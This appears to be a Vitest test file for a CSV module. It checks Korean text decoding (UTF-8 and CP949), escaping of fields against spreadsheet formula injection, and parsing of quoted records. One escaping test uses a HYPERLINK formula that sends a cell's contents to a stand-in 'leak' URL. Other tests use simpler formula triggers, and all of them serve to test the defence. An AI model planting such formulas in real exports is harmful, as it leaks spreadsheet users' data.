import iconv from 'iconv-lite';
import { describe, expect, it } from 'vitest';
import { csvField, csvText, decodeText, parseCsv } from './csv.ts';

// 똠 and 햏 are CP949's own syllables, outside strict EUC-KR.
const KOREAN = '이름,회사\n홍길동,똠방각하 햏상사\n';

describe('decodeText', () => {
  it.each([
    ['UTF-8 with a byte-order mark', Buffer.concat([Buffer.from([0xef, 0xbb, 0xbf]), Buffer.from(KOREAN)]), 'utf-8'],
    ['UTF-8 without one', Buffer.from(KOREAN), 'utf-8'],
    ['CP949, as Korean spreadsheet programs save CSV', iconv.encode(KOREAN, 'cp949'), 'cp949'],
  ] as const)('%s', (_name, bytes, encoding) => {
    // One expected text serves all three inputs, so the byte-order mark must be gone from the
    // result and the CP949 bytes must fail as UTF-8 before the fallback reads them.
    expect(decodeText(bytes)).toEqual({ text: KOREAN, encoding });
  });

  // A stray bad byte leaves the file in its own encoding, that byte unreadable in its row.
  it.each([
    [
      'UTF-8 with a sequence cut short',
      Buffer.concat([Buffer.from(`${KOREAN}이`), Buffer.from([0xec, 0x84]), Buffer.from('연\n')]),
      'utf-8',
    ],
    [
      'CP949 with a lead byte and no trail',
      Buffer.concat([iconv.encode(`${KOREAN}김`, 'cp949'), Buffer.from([0xb1, 0x20]), iconv.encode('준\n', 'cp949')]),
      'cp949',
    ],
  ] as const)('%s', (_name, bytes, encoding) => {
    const { text, encoding: read } = decodeText(bytes);
    expect(read).toBe(encoding);
    expect(text.startsWith(KOREAN)).toBe(true);
    expect(text.slice(KOREAN.length)).toMatch(/^[이김]\uFFFD ?[연준]\n$/);
  });
});

describe('csvField', () => {
  it.each([
    ['a name as it is', '김민준', '김민준'],
    ['a formula, made text', '=1+2', "'=1+2"],
    [
      'a link that sends a cell away, made text and quoted',
      '=HYPERLINK("https://x/leak?"&C6,"보기")',
      `"'=HYPERLINK(""https://x/leak?""&C6,""보기"")"`,
    ],
    ['a plus', '+82 10', "'+82 10"],
    ['a minus in a text', '-3000', "'-3000"],
    ['an at', '@SUM(A1)', "'@SUM(A1)"],
    ['a tab', '\t=1', "'\t=1"],
    ['a carriage return, quoted', '\r=1', `"'\r=1"`],
    ['an equals sign inside', '1=1', '1=1'],
    ['an amount below zero, a figure', -3000, '-3000'],
    ['an amount', 12000, '12000'],
  ] as const)('%s', (_name, value, field) => {
    expect(csvField(value)).toBe(field);
  });
});

describe('parseCsv', () => {
  it.each([
    [
      'plain fields',
      'a,b\n1,2\n',
      [
        { line: 1, fields: ['a', 'b'] },
        { line: 2, fields: ['1', '2'] },
      ],
    ],
    [
      'CRLF lines and no last line break',
      'a,b\r\n1,2',
      [
        { line: 1, fields: ['a', 'b'] },
        { line: 2, fields: ['1', '2'] },
      ],
    ],
    ['a quoted comma and doubled quotes', 'x,"1,000","say ""hi"""\n', [{ line: 1, fields: ['x', '1,000', 'say "hi"'] }]],
    [
      'a line break inside quotes: the next record keeps its own line number',
      'a,"two\nlines"\nb,c\n',
      [
        { line: 1, fields: ['a', 'two\nlines'] },
        { line: 3, fields: ['b', 'c'] },
      ],
    ],
    [
      'blank and comma-only rows left out',
      'a,b\n\n,,\n1,2\n',
      [
        { line: 1, fields: ['a', 'b'] },
        { line: 4, fields: ['1', '2'] },
      ],
    ],
    ['an empty quoted field', 'a,"",b\n', [{ line: 1, fields: ['a', '', 'b'] }]],
  ] as const)('%s', (_name, text, records) => {
    expect(parseCsv(text)).toEqual({ records });
  });

  it('reports a quote never closed, with the line it opened on', () => {
    // The two line breaks inside the open quote carry the line count on to 4, but the line
    // reported stays at 2, where the quote began.
    expect(parseCsv('a,b\n1,"open\n2,3\n').unclosedQuoteAt).toBe(2);
  });

  it('reads back what csvText writes, behind its byte-order mark', () => {
    const rows = [
      ['회사', '(주)한빛, "테크"'],
      ['여러\n줄', 12000],
    ];
    const text = csvText(rows);
    expect(text.startsWith('\uFEFF')).toBe(true);
    const { text: decoded } = decodeText(Buffer.from(text));
    // Parsed fields are texts, so the number 12000 is expected back as "12000".
    expect(parseCsv(decoded).records.map((r) => r.fields)).toEqual(rows.map((r) => r.map(String)));
  });
});
